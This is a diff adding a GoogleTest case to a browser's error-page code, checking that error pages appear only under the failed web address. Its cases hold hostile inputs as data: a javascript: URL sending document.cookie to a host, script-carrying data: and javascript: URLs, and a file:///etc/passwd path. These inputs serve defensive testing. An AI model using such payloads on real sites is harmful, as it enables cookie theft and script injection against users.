@@ -2,6 +2,7 @@
 // the address or the engine's message becomes markup or script.
 #include <gtest/gtest.h>
 
+#include <optional>
 #include <string>
 
 #include "platform/error_page.h"
@@ -72,6 +73,27 @@ TEST(ErrorPage, OnlyTheScriptWithThePagesNonceMayRun) {
   const std::string odd = error_page_html(LoadFailure::Other, "http://x.example/", "", "a\"'><");
   EXPECT_EQ(count(odd, "<script"), 1u);
   EXPECT_EQ(odd.find("a\"'><"), std::string::npos);
+}
+
+// The engine reports a redirect it refused under the redirect's target: an
+// error page loaded there would run javascript: in the page the person is on.
+TEST(ErrorPage, IsShownOnlyUnderTheWebAddressThatFailed) {
+  const struct {
+    const char* failed;
+    std::optional<std::string> shown_under;
+  } cases[] = {
+      {"http://127.0.0.1:8080/a?b=1", "http://127.0.0.1:8080/a?b=1"},
+      {"https://chat.example/", "https://chat.example/"},
+      {"javascript:fetch('http://127.0.0.1:9/steal?c='+document.cookie)", std::nullopt},
+      {"JAVASCRIPT:alert(1)", std::nullopt},
+      {"file:///etc/passwd", std::nullopt},
+      {"talvio://localhost/index.html", std::nullopt},
+      {"data:text/html,<script>alert(1)</script>", std::nullopt},
+      {"about:blank", std::nullopt},
+      {"blob:http://127.0.0.1/x", std::nullopt},
+      {"", std::nullopt},
+  };
+  for (const auto& c : cases) EXPECT_EQ(error_page_address(c.failed), c.shown_under) << c.failed;
 }
 
 TEST(ErrorPage, EscapesEveryCharacterThatEndsTextOrAnAttribute) {
